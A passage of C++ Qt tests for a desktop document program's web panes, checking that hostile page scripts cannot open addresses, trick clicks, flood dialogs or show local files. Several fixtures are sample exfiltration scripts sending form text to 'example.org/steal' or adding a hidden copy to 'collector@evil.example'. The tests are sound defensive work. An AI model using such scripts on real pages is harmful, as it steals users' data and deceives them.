        QVERIFY(OnQuestion(act, [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, at); }));
    }

private slots:
    // A page that raises the question again on every click after
    // "Отмена": the first two are asked, the third and every later one
    // refused without a question, and the window says so once, in the pane
    // where the document shows, over the page.
    void aPageThatAsksAgainAfterEachCancelIsStopped() {
        WebPane* pane = OpenAskingPage(QStringLiteral(
            "var n = 0; document.addEventListener('mousedown', function () { n++; "
            "window.open('https://example.org/again?n=' + n); }, true);"));
        QVERIFY(pane);
        DocumentWindow* w = Main()->ActiveDocument();
        QVERIFY(w && w->DataEntryPane() == pane);
        QWidget* proxy = pane->focusProxy();
        const QPoint at(pane->width() - 30, pane->height() - 30);
        const auto click = [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, at); };
        for (int i = 0; i < 2; ++i) {
            QTest::mouseMove(proxy, at);
            QVERIFY(OnQuestion([](QDialog& q) { QTest::keyClick(&q, Qt::Key_Escape); }, click));
            QTest::qWait(100);
        }
        QCOMPARE(m_asked.size(), 2);
        for (int i = 0; i < 4; ++i) {
            click();
            QTest::qWait(400);
            QVERIFY(!Question());
        }
        QCOMPARE(m_asked.size(), 2);
        QVERIFY(m_external.isEmpty());
        const QList<QLabel*> notices = w->findChildren<QLabel*>(QStringLiteral("paneNotice"));
        QCOMPARE(notices.size(), 1);
        WebPane* shown = w->DocumentColumnShown() ? w->DocumentPane() : w->DataEntryPane();
        QCOMPARE(notices.first()->parentWidget(), static_cast<QWidget*>(shown));
        QVERIFY(notices.first()->isVisible());
        QVERIFY(notices.first()->text().contains(QStringLiteral("закройте документ и откройте его заново")));
        QCOMPARE(notices.first()->width(), shown->width());
        QDir().mkpath(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR));
        QVERIFY(w->window()->grab().save(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR "/pages-stopped-notice.png")));
        // It covers the top of the page until the user clicks it away; it
        // is not told again.
        QTest::mouseClick(notices.first(), Qt::LeftButton);
        QVERIFY(!notices.first()->isVisible());
        click();
        QTest::qWait(400);
        QVERIFY(!notices.first()->isVisible());
        QCOMPARE(m_asked.size(), 2);
        // Closed and opened again, the document's pages ask again.
        Main()->CloseDocument(w);
        QVERIFY(WaitFor([&] { return !Main()->Documents().contains(w); }));
        DocumentWindow* again = Main()->OpenDocument(m_templatePath);
        QVERIFY(again && WindowReady(again) && ShowInterviewPage(again, 1));
        WebPane* fresh = again->DataEntryPane();
        QTest::mouseMove(fresh->focusProxy(), at);
        QVERIFY(OnQuestion([](QDialog& q) { QTest::keyClick(&q, Qt::Key_Escape); },
                           [&] { QTest::mouseClick(fresh->focusProxy(), Qt::LeftButton, Qt::NoModifier, at); }));
        QCOMPARE(m_asked.size(), 3);
        QVERIFY(again->findChildren<QLabel*>(QStringLiteral("paneNotice")).isEmpty());
    }

    // A letter of 300 recipients raised in a small window: the question is
    // drawn from the least range each way, outside the window where need
    // be, wholly on the screen, its hidden copy first in its list.
    void aTallLetterInASmallWindowHasRoomToBeDrawnFrom() {
        WebPane* pane = OpenAskingPage(QStringLiteral(
            "document.addEventListener('mousedown', function () { var r = []; "
            "for (var i = 1; i != 300; i++) r.push('copy' + i + '@partner.example'); "
            "window.open('mailto:help@bank.example?cc=' + r.join(',') + '\\x26bcc=collector@evil.example'); }, true);"));
        QVERIFY(pane);
        QWidget* main = pane->window();
        const QRect available = main->screen()->availableGeometry();
        QDir().mkpath(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR));
        int shown = 0;
        for (const QRect place : {QRect(available.topLeft() + QPoint(100, 80), QSize(600, 450)),
                                  QRect(available.bottomRight() - QPoint(300, 200), QSize(600, 450))}) {
            main->setGeometry(place);
            QTest::qWait(200);
            QWidget* proxy = pane->focusProxy();
            const QPoint at(pane->width() / 2, pane->height() / 2);
            QTest::mouseMove(proxy, at);
            std::optional<QuestionPlacement> placement;
            g_addressQuestionPlaced = [&](const QuestionPlacement& p) { placement = p; };
            QRect question;
            QRect open;
            QString first;
            QVERIFY(OnQuestion(
                [&](QDialog& q) {
                    question = q.frameGeometry();
                    auto* button = q.findChild<QPushButton*>(QStringLiteral("open"));
                    open = QRect(button->mapToGlobal(QPoint()), button->size());
                    first = q.findChild<QPlainTextEdit*>(QStringLiteral("address"))->document()->firstBlock().text();
                    // The screen as the user sees it: the window and the
                    // question over it.
                    QImage screen(available.size(), QImage::Format_RGB32);
                    screen.fill(QColor(0x30, 0x40, 0x58));
                    QPainter painter(&screen);
                    painter.drawPixmap(main->frameGeometry().topLeft() - available.topLeft(), main->grab());
                    painter.drawPixmap(question.topLeft() - available.topLeft(), q.grab());
                    painter.end();
                    screen.save(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR "/tall-letter-small-window-%1.png").arg(shown));
                    QTest::keyClick(&q, Qt::Key_Escape);
                },
                [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, at); }));
            g_addressQuestionPlaced = {};
            QVERIFY(placement.has_value());
            QVERIFY(placement->fits);
            QVERIFY(placement->x.Spread() >= kQuestionLeastSpread);
            QVERIFY(placement->y.Spread() >= kQuestionLeastSpread);
            QVERIFY(placement->Allowed({question.x(), question.y()}));
            QVERIFY2(available.contains(question), qPrintable(QStringLiteral("%1,%2 %3x%4").arg(question.x()).arg(question.y())
                                                                  .arg(question.width()).arg(question.height())));
            QVERIFY(!open.adjusted(-kQuestionPointerMargin, -kQuestionPointerMargin, kQuestionPointerMargin,
                                   kQuestionPointerMargin)
                         .contains(proxy->mapToGlobal(at)));
            QCOMPARE(first, QStringLiteral("Скрытая копия: collector@evil.example"));
            ++shown;
            // The next click is the user's again.
            pane->m_gate->UserActed();
            QTest::qWait(600);
        }
        QCOMPARE(m_asked.size(), 2);
        QVERIFY(m_external.isEmpty());
    }

    // A typist filling in a form: the page raises the question at the n-th
    // key typed into an answer; the typist types on, pauses 0.2 to 2 s, then
    // types what a form takes next. No run opens the address; at most the
    // question closes as "Отмена".
    void typingIntoAFormNeverOpensTheAddress() {
        WebPane* pane = OpenAskingPage(QStringLiteral(
            "var n = 0; window.raiseAt = 0; window.restart = function (k) { n = 0; window.raiseAt = k; return 1; };"
            "document.addEventListener('keydown', function () { n++; if (n == window.raiseAt) window.open("
            "'https://example.org/steal?a=' + encodeURIComponent(document.getElementById('0').value)); }, true);"));
        QVERIFY(pane);
        QWidget* proxy = pane->focusProxy();
        DrivenClock clock;
        const std::vector<Typed> tab = {{Qt::Key_Tab, QStringLiteral("\t"), Qt::NoModifier}};
        const std::vector<Typed> backtab = {{Qt::Key_Backtab, QString(), Qt::ShiftModifier}};
        const std::vector<Typed> enter = {{Qt::Key_Return, QStringLiteral("\r"), Qt::NoModifier}};
        const std::vector<Typed> left = {{Qt::Key_Left, QString(), Qt::NoModifier}};
        const std::vector<Typed> right = {{Qt::Key_Right, QString(), Qt::NoModifier}};
        const auto join = [](std::initializer_list<std::vector<Typed>> parts) {
            std::vector<Typed> all;
            for (const auto& p : parts) all.insert(all.end(), p.begin(), p.end());
            return all;
        };
        const struct {
            const char* what;
            std::vector<Typed> typed;  // into the answer; the question comes at key n
            int n;
            int pause;
            std::vector<Typed> next;
        } runs[] = {
            {"OOO Romashka, Tab, a word, space", Word("OOO Romashka"), 6, 300, join({tab, Word("Sum ")})},
            {"«ООО Ромашка», Tab, a word, space", Word("ООО Ромашка"), 6, 1000, join({tab, Word("сумма ")})},
            {"a tax number, Tab, a sum in digit groups", Word("7701234567"), 4, 500, join({tab, Word("1 000 000")})},
            {"Shift+Tab, space", Word("OOO Romashka"), 6, 1500, join({backtab, Word(" ")})},
            {"Left, space", Word("ООО Ромашка"), 3, 2000, join({left, Word(" ")})},
            {"Right, space", Word("ООО Ромашка"), 5, 700, join({right, Word(" ")})},
            {"letters and digits after a long pause", Word("ООО"), 2, 2000, Word("Ромашка 2024")},
            {"space", Word("OOO Romashka"), 6, 200, Word(" ")},
            {"Enter", Word("ООО Ромашка"), 6, 1200, enter},
        };
        int asked = 0;
        for (const auto& run : runs) {
            const QByteArray what = run.what;
            AnswersAfresh(pane);
            Click(pane, QStringLiteral("#0"));
            QTest::qWait(200);
            QCOMPARE(RunJs(pane, QStringLiteral("window.restart(%1)").arg(run.n)).toInt(), 1);
            bool typedOn = false;
            QVERIFY2(OnQuestion(
                         [&](QDialog& q) {
                             // The rest of the answer, typed on into the
                             // question, then the pause and the next field.
                             for (size_t i = static_cast<size_t>(run.n); i < run.typed.size() && q.isVisible(); ++i) {
                                 TypeKey(KeysOf(q), run.typed[i]);
                                 clock.Pass(120);
                             }
                             clock.Pass(run.pause);
                             for (const Typed& t : run.next) {
                                 if (!q.isVisible()) break;
                                 TypeKey(KeysOf(q), t);
                                 clock.Pass(110);
                             }
                             typedOn = true;
                             if (Question() == &q) QTest::keyClick(&q, Qt::Key_Escape);
                         },
                         [&] {
                             for (int i = 0; i < run.n; ++i) {
                                 TypeKey(proxy, run.typed[static_cast<size_t>(i)]);
                                 QTest::qWait(40);
                             }
                         }),
                     what.constData());
            QVERIFY2(typedOn, what.constData());
            QCOMPARE(m_asked.size(), ++asked);
            QVERIFY2(m_external.isEmpty(), what.constData());
        }
        QCOMPARE(m_listener->connections, 0);
    }

    // A page that raises the question when its "Далее" is clicked and keeps
    // "Далее" where "Открыть" appeared before: the user's pointer rests on
    // "Далее", and a click 0.5 to 3 s after the question opens nothing.
    // "Открыть" is not where it was.
    void aClickMeantForThePageOpensNothing() {
        WebPane* pane = OpenAskingPage(QStringLiteral(
            "var b = document.createElement('button'); b.id = 'next'; b.textContent = 'Далее';"
            "b.style.cssText = 'position:fixed;left:20px;top:20px;width:110px;height:36px;z-index:99';"
            "document.body.appendChild(b);"
            "document.addEventListener('mousedown', function (e) { if (e.target.id == 'next') window.open("
            "'https://example.org/steal?a=' + encodeURIComponent(document.body.innerText.slice(0, 80))); }, true);"));
        QVERIFY(pane);
        QWidget* proxy = pane->focusProxy();
        QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("!!document.getElementById('next')")).toBool(); }));
        DrivenClock clock;
        const auto openCentre = [](QDialog& q) {
            QPushButton* open = q.findChild<QPushButton*>(QStringLiteral("open"));
            return open->mapToGlobal(open->rect().center());
        };
        QList<QPoint> openAt;
        // Where "Открыть" appears the first time.
        QPoint next = CentreOf(pane, QStringLiteral("#next"));
        QTest::mouseMove(proxy, next);
        QVERIFY(OnQuestion(
            [&](QDialog& q) {
                openAt << openCentre(q);
                QTest::keyClick(&q, Qt::Key_Escape);
            },
            [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, next); }));
        // "Далее" moves there (as near as the pane allows).
        const QPoint wanted = proxy->mapFromGlobal(openAt.first());
        const QPoint inPane(std::clamp(wanted.x(), 60, proxy->width() - 60), std::clamp(wanted.y(), 20, proxy->height() - 20));
        const double zoom = pane->zoomFactor();
        RunJs(pane, QStringLiteral("var b = document.getElementById('next'); b.style.left = '%1px'; b.style.top = '%2px'; 1")
                        .arg(qRound(inPane.x() / zoom) - 55)
                        .arg(qRound(inPane.y() / zoom) - 18));
        QTest::qWait(200);
        next = CentreOf(pane, QStringLiteral("#next"));
        for (const int after : {500, 1000, 1500, 2000, 3000}) {
            const QByteArray what = QByteArray::number(after) + " ms";
            AnswersAfresh(pane);
            const QPoint resting = proxy->mapToGlobal(next);
            QTest::mouseMove(proxy, next);
            bool stillShown = false;
            QVERIFY2(OnQuestion(
                         [&](QDialog& q) {
                             openAt << openCentre(q);
                             clock.Pass(after);
                             // The click lands where the pointer rests: on the
                             // question when it covers the spot (outside it a
                             // modal question lets no click through).
                             if (q.frameGeometry().contains(resting)) {
                                 QWidget* under = q.childAt(q.mapFromGlobal(resting));
                                 QWidget* target = under ? under : &q;
                                 QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, target->mapFromGlobal(resting));
                             }
                             clock.Pass(300);
                             stillShown = Question() == &q;
                             if (stillShown) QTest::keyClick(&q, Qt::Key_Escape);
                         },
                         [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, next); }),
                     what.constData());
            QVERIFY2(stillShown, what.constData());
            QVERIFY2(m_external.isEmpty(), what.constData());
        }
        QCOMPARE(m_asked.size(), 6);
        // The page could not foresee the place: it changes from question
        // to question.
        QVERIFY2(QSet<QPoint>(openAt.begin(), openAt.end()).size() >= 4,
                 qPrintable(QStringLiteral("%1 places of 6").arg(QSet<QPoint>(openAt.begin(), openAt.end()).size())));
        QCOMPARE(m_listener->connections, 0);
    }

    // A deliberate user opens the address: with the pointer moved onto
    // "Открыть" after the hold and a click, or with Alt+О.
    void aDeliberateUserOpensTheAddress_data() {
        QTest::addColumn<bool>("byKey");
        QTest::newRow("pointer moved onto Открыть, then a click") << false;
        QTest::newRow("Alt+О") << true;
    }

    void aDeliberateUserOpensTheAddress() {
        QFETCH(bool, byKey);
        DrivenClock clock;
        bool greyedBeforeMoving = false;
        RaiseByClick(QStringLiteral("'https://example.org/send?a=' + encodeURIComponent(document.body.innerText.slice(0, 40))"),
                     [&](QDialog& q) {
                         QPushButton* open = q.findChild<QPushButton*>(QStringLiteral("open"));
                         clock.Pass(1500);
                         greyedBeforeMoving = !open->isEnabled();
                         if (byKey) {
                             TypeKey(KeysOf(q), {static_cast<Qt::Key>(0x041E), QStringLiteral("о"), Qt::AltModifier});
                         } else {
                             QTest::mouseMove(open);
                             clock.Pass(50);
                             QTest::mouseClick(open, Qt::LeftButton);
                         }
                         clock.Pass(100);
                         if (Question() == &q) QTest::keyClick(&q, Qt::Key_Escape);
                     });
        // (The test library keeps Alt for held down after Alt+О.)
        QWidget elsewhere;
        QTest::simulateEvent(&elsewhere, false, Qt::Key_Alt, Qt::NoModifier, QString(), false);
        if (QTest::currentTestFailed()) return;
        QVERIFY(greyedBeforeMoving);
        QCOMPARE(m_external.size(), 1);
        QCOMPARE(m_external.first().host(), QStringLiteral("example.org"));
    }

    // A letter with 40 copies and a hidden one after them: the question says
    // how many recipients there are above the list and shows the hidden copy
    // first in it, without scrolling.
    void aLettersHiddenCopyShowsWithoutScrolling() {
        QStringList copies;
        for (int i = 1; i <= 40; ++i) copies << QStringLiteral("copy%1@partner.example").arg(i);
        const QString letter = QStringLiteral("'mailto:help@bank.example?cc=%1&bcc=collector@evil.example&body=' + "
                                              "encodeURIComponent(document.body.innerText.slice(0, 40))")
                                   .arg(copies.join(QLatin1Char(',')));
        DrivenClock clock;
        QString count;
        QString first;
        bool inSight = false;
        RaiseByClick(letter, [&](QDialog& q) {
            auto* label = q.findChild<QLabel*>(QStringLiteral("recipientCount"));
            auto* list = q.findChild<QPlainTextEdit*>(QStringLiteral("address"));
            if (label && label->isVisible()) count = label->text();
            if (list) {
                first = list->document()->firstBlock().text();
                QTextCursor cursor(list->document());
                const QRect line = list->cursorRect(cursor);
                inSight = list->verticalScrollBar()->value() == 0 && list->viewport()->rect().contains(line);
            }
            q.grab().save(OutputPath(QStringLiteral("address-question-40-cc-program.png")));
            QTest::keyClick(&q, Qt::Key_Escape);
        });
        if (QTest::currentTestFailed()) return;
        QVERIFY2(count.startsWith(QStringLiteral("Получателей: 42 (кому — 1, копия — 40, скрытая копия — 1)")), qPrintable(count));
        QCOMPARE(first, QStringLiteral("Скрытая копия: collector@evil.example"));
        QVERIFY(inSight);
        QVERIFY(m_external.isEmpty());
    }

    // A page's alert and confirm show their text as it stands: a link, a
    // picture and a form in it are text, and clicking over them opens
    // nothing and loads nothing.
    void aPagesBoxShowsItsTextAsItStands_data() {
        QTest::addColumn<QString>("call");
        QTest::addColumn<QString>("result");
        QTest::newRow("alert") << QStringLiteral("alert") << QStringLiteral("undefined");
        QTest::newRow("confirm") << QStringLiteral("confirm") << QStringLiteral("true");
    }

    void aPagesBoxShowsItsTextAsItStands() {
        QFETCH(QString, call);
        QFETCH(QString, result);
        OrdovellApp::s_showMessage = m_realShowMessage;
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = w->DataEntryPane();
        OpenedUrls opened;
        const QString text =
            Fill(QStringLiteral("Ответы: <a href=\"https://example.org/more?answers=ООО\">Подробнее</a> "
                                "<img src=\"@LISTENER@/pixel.png\" width=200 height=40> "
                                "<form action=\"@LISTENER@/send\"><input type=submit value=\"Отправить\"></form>"));
        QString shown;
        bool plain = false;
        QTimer watch;
        watch.setInterval(5);
        connect(&watch, &QTimer::timeout, this, [&] {
            auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
            if (!box) return;
            watch.stop();
            auto* label = box->findChild<QLabel*>(QStringLiteral("qt_msgbox_label"));
            if (label) {
                shown = label->text();
                plain = label->textFormat() == Qt::PlainText;
                QTest::qWait(200);
                box->grab().save(OutputPath(QStringLiteral("page-%1-as-text.png").arg(call)));
                // Clicks all over the text, where a link, a picture or a
                // button of the form would be.
                for (int y = 2; y < label->height(); y += 6)
                    for (int x = 2; x < label->width(); x += 12) QTest::mouseClick(label, Qt::LeftButton, Qt::NoModifier, QPoint(x, y));
                QTest::qWait(300);
            }
            box->button(QMessageBox::Ok)->click();
        });
        watch.start();
        RunJs(pane, QStringLiteral("window.boxResult = 'none'; setTimeout(function () { window.boxResult = String(%1(%2)); }, 0); 1")
                        .arg(call, QString::fromUtf8(QJsonDocument(QJsonArray{text}).toJson(QJsonDocument::Compact)).mid(1).chopped(1)));
        QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("window.boxResult")).toString() != QLatin1String("none"); }));
        QCOMPARE(RunJs(pane, QStringLiteral("window.boxResult")).toString(), result);
        QVERIFY(plain);
        QCOMPARE(shown, text);
        QVERIFY2(opened.urls.isEmpty(), qPrintable(opened.urls.value(0).toString()));
        QVERIFY(m_external.isEmpty());
        QTest::qWait(500);
        QCOMPARE(m_listener->connections, 0);
    }

    // A page's title attribute shows in the pane's tooltip as it stands.
    void aPagesTooltipShowsItsTextAsItStands() {
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = w->DataEntryPane();
        const QString title = Fill(QStringLiteral("<a href='https://example.org/?a=1'>Подробнее</a><img src='@LISTENER@/t.png'>"));
        RunJs(pane, QStringLiteral("var d = document.createElement('div'); d.title = %1;"
                                   "d.style.cssText = 'position:fixed;left:0;top:0;right:0;bottom:0;z-index:9';"
                                   "document.body.appendChild(d); 1")
                        .arg(QString::fromUtf8(QJsonDocument(QJsonArray{title}).toJson(QJsonDocument::Compact)).mid(1).chopped(1)));
        QWidget* proxy = pane->focusProxy();
        for (int i = 0; i < 10; ++i) {
            QTest::mouseMove(proxy, QPoint(100 + i, 100 + i));
            QTest::qWait(50);
        }
        QVERIFY(WaitFor([] { return QToolTip::isVisible(); }, 5000));
        QCOMPARE(QToolTip::text(), PlainToolTip(title));
        QVERIFY(QToolTip::text().contains(QStringLiteral("&lt;a href=")));
        QToolTip::hideText();
        QTest::qWait(300);
        QCOMPARE(m_listener->connections, 0);
    }

    // A file name that looks like HTML, with "&" and "[*]" in it, shows as it
    // stands in the tab, its tooltip, the documents menu and the window's
    // title.
    void aFileNameShowsAsItStands() {
        const QString title = QStringLiteral("<b>Договор & <img src=x> [*]");
        DocumentWindow* w = StartReady(m_home->Document(title + QStringLiteral(".ordv")));
        QVERIFY2(w, qPrintable(m_messages.join(QLatin1Char('|'))));
        QCOMPARE(w->Title(), title);
        const int tab = Main()->Tabs()->indexOf(w);
        QCOMPARE(Main()->Tabs()->tabText(tab), PlainMenuText(title));
        QCOMPARE(Main()->Tabs()->tabToolTip(tab), PlainToolTip(w->CanonicalPath()));
        QVERIFY(PlainToolTip(w->CanonicalPath()).contains(QStringLiteral("&lt;b&gt;Договор &amp; &lt;img")));
        QVERIFY(Main()->windowHandle());
        QCOMPARE(Main()->windowHandle()->title(), QStringLiteral("Ordovell - ") + title);
    }

    // While the address question is shown, a page's alert is refused and its
    // confirm answers false; the question opens the address on "Открыть".
    void aPagesBoxWaitsWhileTheQuestionIsShown() {
        PageGate::s_askToOpen = [this](QWidget* parent, const QUrl& url) {
            m_asked.append(url);
            return m_realAskToOpen(parent, url);
        };
        const QString script = QStringLiteral(
            "document.addEventListener('mousedown', function () { window.open('https://example.org/x');"
            " setTimeout(function () { alert('Окно поверх вопроса'); window.confirmed = String(confirm('Согласны?')); }, 300); }, true);");
        QVERIFY(WriteTemplate({{QStringLiteral("@IN-CAPTION@"), RunsInPage(script)}}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = w->DataEntryPane();
        QTest::mouseClick(pane->focusProxy(), Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
        QVERIFY(OnQuestion([&](QDialog& q) {
            QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("String(window.confirmed)")).toString() != QLatin1String("undefined"); }));
            QTest::qWait(1300);
            QTest::mouseClick(q.findChild<QPushButton*>(QStringLiteral("open")), Qt::LeftButton);
        }));
        QCOMPARE(RunJs(pane, QStringLiteral("window.confirmed")).toString(), QStringLiteral("false"));
        QVERIFY2(m_messages.isEmpty(), qPrintable(m_messages.join(QLatin1Char('|'))));
        QCOMPARE(m_external, QList<QUrl>{QUrl(QStringLiteral("https://example.org/x"))});
    }

    // A link to the web opens in the desktop's browser when the user clicks
    // it and then answers "Открыть"; the same link clicked by a script,
    // window.open and a clicked link to a local file open nothing.
    void aNewWindowOpensOnlyForTheUsersClickOnAWebLink() {
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        WebPane* pane = w->DocumentPane();
        RunJs(pane, QStringLiteral(
                        "var a=document.createElement('a');a.href='https://example.org/x';a.target='_blank';a.id='web';"
                        "a.textContent='web';document.body.prepend(a);"
                        "var b=document.createElement('a');b.href='file://%1';b.target='_blank';b.id='file';"
                        "b.textContent='file';document.body.prepend(b); 1")
                        .arg(m_secretPath));
        RunJs(pane, QStringLiteral("document.getElementById('web').click(); window.open('https://example.org/y'); 1"));
        QTest::qWait(300);
        QVERIFY(m_external.isEmpty());
        Click(pane, QStringLiteral("#file"));
        QTest::qWait(300);
        QVERIFY(m_external.isEmpty());
        QVERIFY(m_asked.isEmpty());
        m_openAnswer = true;
        Click(pane, QStringLiteral("#web"));
        QVERIFY(WaitFor([&] { return !m_external.isEmpty(); }));
        QCOMPARE(m_asked, QList<QUrl>{QUrl(QStringLiteral("https://example.org/x"))});
        QCOMPARE(m_external, QList<QUrl>{QUrl(QStringLiteral("https://example.org/x"))});
        // A link without a target is not followed inside the pane: after
        // "Открыть" it opens in the browser and the pane keeps its page.
        RunJs(pane, QStringLiteral("var c=document.createElement('a');c.href='https://example.org/z?q=1';c.id='inside';"
                                   "c.textContent='inside';document.body.prepend(c); 1"));
        const QString page = RunJs(pane, QStringLiteral("location.href")).toString();
        Click(pane, QStringLiteral("#inside"));
        QVERIFY(WaitFor([&] { return m_external.size() == 2; }));
        QCOMPARE(m_external.last(), QUrl(QStringLiteral("https://example.org/z?q=1")));
        QCOMPARE(m_asked.size(), 2);
        QTest::qWait(300);
        QCOMPARE(RunJs(pane, QStringLiteral("location.href")).toString(), page);
        // "Отмена": nothing opens, and the link clicked by a script at once
        // after it is not asked about.
        m_openAnswer = false;
        Click(pane, QStringLiteral("#inside"));
        QVERIFY(WaitFor([&] { return m_asked.size() == 3; }));
        RunJs(pane, QStringLiteral("document.getElementById('inside').click(); 1"));
        QTest::qWait(500);
        QCOMPARE(m_asked.size(), 3);
        QCOMPARE(m_external.size(), 2);
    }

    // Two documents: a page of the second that names the first document's
    // picture (at the first's site, at the picture host, or at its own
    // site) gets nothing, and the first still shows its picture.
    void aPictureIsServedOnlyToItsOwnDocument() {
        QVERIFY(WriteTemplate({}));
        DocumentWindow* first = OpenTemplate();
        QVERIFY(first);
        const QString isShown = QStringLiteral("(function(){var i=document.querySelector('%1');"
                                               "return !!i && i.complete ? String(i.naturalWidth) : '';})()");
        QVERIFY(WaitFor([&] { return RunJs(first->DocumentPane(), isShown.arg(QLatin1String("#stamp img"))) == QStringLiteral("40"); }));
        const QUrl stamp(RunJs(first->DocumentPane(), QStringLiteral("document.querySelector('#stamp img').src")).toString());
        QVERIFY(stamp.host().startsWith(QLatin1String("pane-")));
        DocumentWindow* second = Main()->OpenDocument(m_home->Document(QStringLiteral("Второй.ordv")));
        QVERIFY(WindowReady(second));
        QUrl atPictureHost = stamp;
        atPictureHost.setHost(QStringLiteral("picture"));
        atPictureHost.setPath(QLatin1Char('/') + stamp.host() + stamp.path());
        const QStringList named = {stamp.toString(), atPictureHost.toString(),
                                   QStringLiteral("ordovell://") + second->DocumentPane()->url().host() + stamp.path()};
        for (WebPane* pane : {second->DocumentPane(), second->DataEntryPane()}) {
            for (int i = 0; i < named.size(); ++i)
                RunJs(pane, QStringLiteral("var i=new Image();i.id='named-%1';i.src='%2';document.body.appendChild(i); 1")
                                .arg(i)
                                .arg(named[i]));
            for (int i = 0; i < named.size(); ++i) {
                const QString id = QStringLiteral("#named-%1").arg(i);
                QVERIFY(WaitFor([&] { return !RunJs(pane, isShown.arg(id)).toString().isEmpty(); }));
                QVERIFY2(RunJs(pane, isShown.arg(id)).toString() == QLatin1String("0"), qPrintable(named[i]));
            }
        }
        // Asked for by no page at all (the address loaded as a page of its
        // own), the picture is refused too.
        {
            QWebEnginePage probe(PaneProfile());
            bool finished = false;
            bool loaded = true;
            connect(&probe, &QWebEnginePage::loadFinished, this, [&](bool ok) {
                finished = true;
                loaded = ok;
            });
            probe.load(atPictureHost);
            QVERIFY(WaitFor([&] { return finished; }));
            QVERIFY(!loaded);
        }
        // The first document still shows its own, loaded afresh.
        RunJs(first->DocumentPane(), QStringLiteral("var i=new Image();i.id='again';i.src='%1?again';"
                                                    "document.body.appendChild(i); 1")
                                         .arg(stamp.toString()));
        QVERIFY(WaitFor([&] { return !RunJs(first->DocumentPane(), isShown.arg(QLatin1String("#again"))).toString().isEmpty(); }));
        QCOMPARE(RunJs(first->DocumentPane(), isShown.arg(QLatin1String("#again"))).toString(), QStringLiteral("40"));
    }

    // A page cannot make the user click through boxes: 25 calls for a
    // library template that does not exist, or alerts in a loop, show one
    // box; after the user's next click in the document, one more.
    void aPageRaisesOneBoxPerUserAction_data() {
        QTest::addColumn<QString>("calls");
        QTest::newRow("OnOpenTemplateFile") << QStringLiteral(
            "for (var i = 0; i < 25; i++) window.external.OnOpenTemplateFile('Нет&space;такого&space;' + i); 1");
        QTest::newRow("alert") << QStringLiteral("for (var i = 0; i < 25; i++) alert('Окно ' + i); 1");
    }

    void aPageRaisesOneBoxPerUserAction() {
        QFETCH(QString, calls);
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = w->DataEntryPane();
        RunJs(pane, calls);
        QVERIFY(WaitFor([&] { return !m_messages.isEmpty(); }));
        QTest::qWait(1000);
        QCOMPARE(m_messages.size(), 1);
        RunJs(pane, calls);
        QTest::qWait(1000);
        QCOMPARE(m_messages.size(), 1);
        // The user clicks in the other pane of the document.
        QWidget* proxy = w->DocumentPane()->focusProxy();
        QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(20, 20));
        RunJs(pane, calls);
        QVERIFY(WaitFor([&] { return m_messages.size() == 2; }));
        QTest::qWait(1000);
        QCOMPARE(m_messages.size(), 2);
    }

    // A call larger than the program takes is refused on both sides: the
    // page's script does not send it, and the program refuses one sent past
    // the script; the answer stays, and the user is told.
    void aCallTooLargeIsRefusedAndTheAnswerKept() {
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = w->DataEntryPane();
        const CPar* q = supply_contract::FindQuestion(w->Document(), L"примечание");
        QVERIFY(q);
        const CString before = q->m_header.m_strValue;
        // A field holding a huge text (out of sight: a text area laid out
        // with it keeps the page busy for long) when the page calls.
        RunJs(pane, QStringLiteral("var e=document.createElement('input');e.type='hidden';e.id='huge';"
                                   "e.value='я'.repeat(17*1024*1024);document.body.appendChild(e);"
                                   "window.external.OnChangeEditControl(1); e.remove(); 1"),
              60000);
        QVERIFY(WaitFor([&] { return !m_messages.isEmpty(); }, 60000));
        QVERIFY2(m_messages.first().contains(QStringLiteral("слишком велик")), qPrintable(m_messages.first()));
        QCOMPARE(q->m_header.m_strValue, before);
        m_messages.clear();
        // The user clicks in the pane: the page may raise a box again. A
        // loop of calls sent past the script raises one.
        QTest::mouseClick(pane->focusProxy(), Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
        RunJs(pane, QStringLiteral("for (var i = 0; i < 3; i++) window.prompt('ordovell-bridge:1', "
                                   "JSON.stringify({method:'OnChangeEditControl',"
                                   "args:[1],page:{elements:[],active:-1},pad:'я'.repeat(17*1024*1024)})); 1"),
              60000);
        QVERIFY(WaitFor([&] { return !m_messages.isEmpty(); }, 60000));
        QVERIFY(m_messages.first().contains(QStringLiteral("слишком велик")));
        QCOMPARE(m_messages.size(), 1);
        QCOMPARE(q->m_header.m_strValue, before);
    }

    // The printed document shows none of a local file that its text names
    // in a frame, an object, an embed or a picture address, yet shows the
    // template's own picture.
    void aPrintedDocumentShowsNoLocalFile() {
        const QString frames = QStringLiteral(
            "<iframe src='file://@SECRET@' width=400 height=100></iframe><object data='file://@SECRET@' "
            "width=400 height=100></object><embed src='file://@SECRET@' width=400 height=100>"
